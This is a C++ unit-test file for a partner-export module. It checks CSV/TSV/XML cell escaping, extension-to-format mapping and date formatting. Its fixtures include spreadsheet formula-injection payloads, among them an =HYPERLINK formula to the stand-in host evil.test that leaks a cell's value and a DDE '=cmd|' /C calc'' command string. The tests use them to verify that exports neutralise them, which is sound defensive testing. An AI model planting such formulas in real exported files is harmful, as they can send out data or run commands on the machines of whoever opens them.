// The export manager's cell texts: separated-text cells stay one field of one line, spreadsheet
// texts stay well-formed XML, the format follows the extension.

#include "ui/partners/partner_export.h"

#include <gtest/gtest.h>

#include <QLocale>
#include <QProcess>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "core/project/project.h"
#include "core/text/text_utilities.h"
#include "partners/partner_record.h"
#include "support/patience.h"
#include "support/temporary_folder.h"
#include "ui/partners/grid_export.h"

namespace tuvaro::ui {
namespace {

struct PartnerExportCellCase {
  const char* Value;
  char Separator;
  const char* Cell;
};

TEST(PartnerExportTest, SeparatedCellsKeepQuotesAndQuoteWhatWouldSplitTheLine) {
  const PartnerExportCellCase cases[] = {
      {"Arts & Crafts", ',', "\"Arts & Crafts\""},
      {"say \"hi\"", ',', "\"say \"\"hi\"\"\""},
      {"\"quoted\"", '\t', "\"\"\"quoted\"\"\""},
      {"a,b", ',', "\"a,b\""},     // a comma would start another field
      {"a,b", '\t', "\"a,b\""},    // also in tab-separated text, read with commas as well
      {"a;b", ',', "\"a;b\""},     // and a semicolon, which spreadsheets offer beside them
      {"a\tb", '\t', "\"a\tb\""},  // a tab would in tab-separated text
      {"a\tb", ';', "\"a\tb\""},   // and in any other
      {"line\r\nnext", ',', "\"line\r\nnext\""},
      {"Zoë", ',', "Zoë"},
      {"", ',', ""},
  };
  for (const PartnerExportCellCase& c : cases) {
    EXPECT_EQ(SeparatedCell(c.Value, c.Separator), c.Cell) << c.Value;
  }
}

// Titles, keywords and descriptions come from strangers' sites; a spreadsheet must not run them,
// wherever it starts a cell: at the value's start or after any separator it may split at.
TEST(PartnerExportTest, SeparatedCellsThatStartLikeAFormulaStayText) {
  const PartnerExportCellCase cases[] = {
      {"=HYPERLINK(\"http://evil.test/\",\"Click\")", ',',
       "\"'=HYPERLINK(\"\"http://evil.test/\"\",\"\"Click\"\")\""},
      {"\"=1+1\"", ',', "\"\"\"'=1+1\"\"\""},  // quotes before it do not hide it
      {"+1", '\t', "'+1"},
      {"-2+3", ',', "'-2+3"},
      {"@SUM(A1)", '\t', "'@SUM(A1)"},
      {"\t=1", ',', "\"\t'=1\""},
      {"\r=1", '\t', "\"\r'=1\""},
      {"=cmd|' /C calc'!A0", ',', "\"'=cmd|' /C calc'!A0\""},
      {"a=1", ',', "a=1"},
      {"Smith-Jones", ',', "Smith-Jones"},
      {"x;=1+1;y", ',', "\"x;'=1+1;y\""},
      {"x,=1+1", '\t', "\"x,'=1+1\""},
      {"x\t=1+1", ';', "\"x\t'=1+1\""},
      {"x -2+3", ',', "\"x '-2+3\""},
      {" =1+1", ';', "\" '=1+1\""},
      {"\n@SUM(A1)", ',', "\"\n'@SUM(A1)\""},
      {"x;\"=1\"", ',', "\"x;\"\"'=1\"\"\""},
  };
  for (const PartnerExportCellCase& c : cases) {
    EXPECT_EQ(SeparatedCell(c.Value, c.Separator), c.Cell) << c.Value;
  }
}

// A value as the reader's line shows it: line breaks and tabs as escapes.
std::string Shown(std::string_view text) {
  std::string shown;
  for (const char c : text) {
    shown += c == '\r' ? "\\r" : c == '\n' ? "\\n" : c == '\t' ? "\\t" : std::string(1, c);
  }
  return shown;
}

// What the grid's text export makes of a cell: tabs and line breaks blanks, then formula-safe.
std::string GridCellText(std::string_view value) {
  std::string oneLine = core::ReplaceText(value, "\r\n", " ", true);
  for (const char c : {'\r', '\n', '\t'})
    oneLine = core::ReplaceText(oneLine, std::string(1, c), " ", true);
  return FormulaSafeText(oneLine);
}

// Every text export (the partner file with commas and with tabs, the grid's text) read as a
// spreadsheet may read it: with Python's csv reader at commas, semicolons, tabs and blanks. No
// field begins a formula, also after the blanks and quotes a reader may drop; read at the file's
// own separator, every record gives its values back, double quotes included.
TEST(PartnerExportTest, NoTextExportHoldsAFormulaWhateverTheSeparatorItIsReadWith) {
  if (!std::filesystem::exists("/usr/bin/python3")) GTEST_SKIP() << "no /usr/bin/python3";
  const std::vector<std::string> hostile = {
      "x;=1+1;y",
      "=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")",
      "=CHAR(61)&CHAR(72)",
      "Best site -2+3 here",
      "a,@SUM(A1)",
      "tab\t+1",
      "line\r\n=1+1",
      "line\r-1",
      "say \"=1+1\" now",
      "\"=1+1\"",
      "x;\"=1+1\";y",
      " =1",
      "\t=1",
      "\r@A1",
      "a;;\"\"\";-1",
      "Smith-Jones, Gardening - tools",
  };
  const core::TProject project("Alpha");
  const std::vector<std::string> captions = {"Links Page Description", "Notes", "Relevance"};
  TPartnerExportDocument comma(TExportFormat::kCommaSeparated, captions, project, "x");
  TPartnerExportDocument tab(TExportFormat::kTabSeparated, captions, project, "x");
  TGridTexts grid{"Alpha", {"Description", "Notes"}, {}};
  for (const std::string& value : hostile) {
    partners::TPartnerRecord record;
    record.LinksPageDescription = value;
    record.Notes = "n " + value;
    record.Relevance = 100;
    comma.AddRecord(record);
    tab.AddRecord(record);
    grid.Rows.push_back({value, "n " + value});
  }
  const test_support::TemporaryFolder folder;
  const struct {
    std::string path;
    std::string text;
    char separator;
  } files[] = {{folder.File("partners.csv"), comma.Finish(), ','},
               {folder.File("partners.tab"), tab.Finish(), '\t'},
               {folder.File("grid.txt"), GridAsText(grid), '\t'}};
  const char* const kReader = R"(
import csv, sys
path, own = sys.argv[1], sys.argv[2]
for separator in [',', ';', '\t', ' ']:
    with open(path, newline='', encoding='utf-8') as f:
        for row in csv.reader(f, delimiter=separator):
            for field in row:
                bare = field.lstrip(' \t\r\n\v\f"')
                if bare[:1] in ('=', '+', '-', '@'):
                    print('formula at %r: %r' % (separator, field))
with open(path, newline='', encoding='utf-8') as f:
    for row in list(csv.reader(f, delimiter=own))[1:]:
        print('row ' + '|'.join(row).replace('\r', '\\r').replace('\n', '\\n').replace('\t', '\\t'))
)";
  for (const auto& file : files) {
    SCOPED_TRACE(file.path);
    std::ofstream(file.path, std::ios::binary) << file.text;
    QProcess python;
    python.start("/usr/bin/python3", {"-c", kReader, QString::fromStdString(file.path),
                                      QString(QChar(file.separator))});
    ASSERT_TRUE(python.waitForFinished(test_support::kPatienceMs));
    const QStringList lines = QString::fromUtf8(python.readAllStandardOutput()).split('\n');
    int rows = 0;
    for (const QString& line : lines) {
      if (line.startsWith("formula")) ADD_FAILURE() << line.toStdString();
      if (!line.startsWith("row ")) continue;
      const std::string& value = hostile[static_cast<std::size_t>(rows++)];
      const bool isGrid = file.separator == '\t' && file.path.ends_with(".txt");
      const std::string expected =
          isGrid
              ? Shown(GridCellText(value)) + "|" + Shown(GridCellText("n " + value))
              : Shown(FormulaSafeText(value)) + "|" + Shown(FormulaSafeText("n " + value)) + "|100";
      EXPECT_EQ(line.toStdString(), "row " + expected);
    }
    EXPECT_EQ(rows, static_cast<int>(hostile.size()));
  }
}

TEST(PartnerExportTest, SpreadsheetTextsAreEscapedForXML) {
  EXPECT_EQ(SpreadsheetSafeText("{a|b} <i>\"Tom\" & Jerry</i>"),
            "(a b) &lt;i&gt;&quot;Tom&quot; &amp; Jerry&lt;/i&gt;");
  // Non-ASCII stays UTF-8: named HTML entities such as "&eacute;" are no XML.
  EXPECT_EQ(SpreadsheetSafeText("Café"), "Café");
  EXPECT_EQ(SpreadsheetSafeText("one\r\ntwo\nthree\rfour"), "one&#10;two&#10;three&#10;four");
  EXPECT_EQ(SpreadsheetSafeText(std::string("bell\x07", 5) + "\ttab"), "bell&#9;tab");
}

TEST(PartnerExportTest, TheExtensionNamesTheFormatInAnyLetterCase) {
  EXPECT_EQ(ExportFormatOf("/x/Partners.CSV"), TExportFormat::kCommaSeparated);
  EXPECT_EQ(ExportFormatOf("/x/Partners.tab"), TExportFormat::kTabSeparated);
  EXPECT_EQ(ExportFormatOf("/x/Partners.Xls"), TExportFormat::kXMLSpreadsheet);
  EXPECT_EQ(ExportFormatOf("/x/Partners.txt"), TExportFormat::kNone);
  EXPECT_EQ(ExportFormatOf("/x.csv/Partners"), TExportFormat::kNone);
}

TEST(PartnerExportTest, MailDatesInTheShortDateFormat) {
  const QLocale before;
  QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
  EXPECT_EQ(ShortDateOfTimestamp("20240305143000"), "3/5/24");
  EXPECT_EQ(ShortDateOfTimestamp("20241399000000"), "");
  QLocale::setDefault(before);
}

}  // namespace
}  // namespace tuvaro::ui
